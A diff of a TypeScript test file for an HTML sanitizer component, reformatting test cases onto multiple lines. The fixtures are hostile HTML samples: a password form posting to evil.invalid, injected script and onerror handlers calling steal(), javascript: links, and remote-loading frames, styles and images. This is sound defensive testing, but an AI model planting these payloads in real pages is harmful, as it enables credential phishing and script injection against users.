@@ -20,25 +20,63 @@ function shown(html: string): HTMLElement {
 
 describe('server HTML: what never survives', () => {
   it.each([
-    ['a form that posts the password elsewhere', '<form action="https://evil.invalid/p" method="post"><input name="pwd" type="password"><button>Sign in</button></form>', 'form, input, button'],
+    [
+      'a form that posts the password elsewhere',
+      '<form action="https://evil.invalid/p" method="post"><input name="pwd" type="password"><button>Sign in</button></form>',
+      'form, input, button',
+    ],
     ['a lone button that submits', '<button formaction="https://evil.invalid/">Go</button>', 'button, [formaction]'],
-    ['text areas, selects and labels', '<label>PIN<textarea></textarea><select><option>1</option></select></label>', 'label, textarea, select, option'],
+    [
+      'text areas, selects and labels',
+      '<label>PIN<textarea></textarea><select><option>1</option></select></label>',
+      'label, textarea, select, option',
+    ],
     ['a style element that restyles the app', '<style>body{display:none}</style><p>x</p>', 'style'],
-    ['a style attribute that overlays the app', '<div style="position:fixed;inset:0;background:url(https://evil.invalid/t)">x</div>', '[style]'],
+    [
+      'a style attribute that overlays the app',
+      '<div style="position:fixed;inset:0;background:url(https://evil.invalid/t)">x</div>',
+      '[style]',
+    ],
     ['app classes and ids', '<div class="page modal" id="root">x</div>', '[class], [id]'],
-    ['frames and objects', '<iframe src="https://evil.invalid/"></iframe><frame><object data="x.swf"></object><embed src="x">', 'iframe, frame, object, embed'],
-    ['a style sheet link and a base address', '<link rel="stylesheet" href="https://evil.invalid/s.css"><base href="https://evil.invalid/">', 'link, base'],
-    ['media that fetch on their own', '<video src="https://evil.invalid/v" poster="https://evil.invalid/p"></video><audio src="a"></audio>', 'video, audio, [poster]'],
-    ['scripts and handlers', '<p onclick="steal()">x</p><script>steal()</script><img src="/a.png" onerror="steal()">', 'script, [onclick], [onerror]'],
-    ['svg with its own scripts and styles', '<svg><style>*{}</style><a href="javascript:x()"><text>x</text></a></svg>', 'svg, style'],
+    [
+      'frames and objects',
+      '<iframe src="https://evil.invalid/"></iframe><frame><object data="x.swf"></object><embed src="x">',
+      'iframe, frame, object, embed',
+    ],
+    [
+      'a style sheet link and a base address',
+      '<link rel="stylesheet" href="https://evil.invalid/s.css"><base href="https://evil.invalid/">',
+      'link, base',
+    ],
+    [
+      'media that fetch on their own',
+      '<video src="https://evil.invalid/v" poster="https://evil.invalid/p"></video><audio src="a"></audio>',
+      'video, audio, [poster]',
+    ],
+    [
+      'scripts and handlers',
+      '<p onclick="steal()">x</p><script>steal()</script><img src="/a.png" onerror="steal()">',
+      'script, [onclick], [onerror]',
+    ],
+    [
+      'svg with its own scripts and styles',
+      '<svg><style>*{}</style><a href="javascript:x()"><text>x</text></a></svg>',
+      'svg, style',
+    ],
     ['a link that opens a new window', '<a href="/help" target="_blank">help</a>', '[target]'],
-    ['a responsive image set from another host', `<img src="${own}/a.png" srcset="https://evil.invalid/t.gif 1x">`, '[srcset]'],
+    [
+      'a responsive image set from another host',
+      `<img src="${own}/a.png" srcset="https://evil.invalid/t.gif 1x">`,
+      '[srcset]',
+    ],
   ])('%s', (_, html, selector) => {
     expect(shown(html).querySelector(selector)).toBeNull();
   });
 
   it('keeps the text of what it removes, and ordinary markup', () => {
-    const box = shown('<h2>Rules</h2><p>Earn <b>points</b></p><ul><li>Gold</li></ul><table><tr><td>1</td></tr></table><form><p>inside a form</p></form>');
+    const box = shown(
+      '<h2>Rules</h2><p>Earn <b>points</b></p><ul><li>Gold</li></ul><table><tr><td>1</td></tr></table><form><p>inside a form</p></form>',
+    );
     expect(box.querySelectorAll('h2, b, ul li, table td')).toHaveLength(4);
     expect(box.textContent).toContain('inside a form');
   });
@@ -83,7 +121,12 @@ describe('server HTML: links and images', () => {
 
 describe('ServerHtml', () => {
   it('a tap on an allowed link opens it outside the app; any other link does nothing', () => {
-    const { getByText } = render(<ServerHtml testId="body" html={'<a href="https://lumora.example/faq">faq</a><a href="https://evil.invalid/">evil</a>'} />);
+    const { getByText } = render(
+      <ServerHtml
+        testId="body"
+        html={'<a href="https://lumora.example/faq">faq</a><a href="https://evil.invalid/">evil</a>'}
+      />,
+    );
     const launched = (services().urlLauncher as FakeUrlLauncher).launched;
     const tap = (text: string) => fireEvent.click(getByText(text), { cancelable: true });
     expect(tap('faq')).toBe(false);
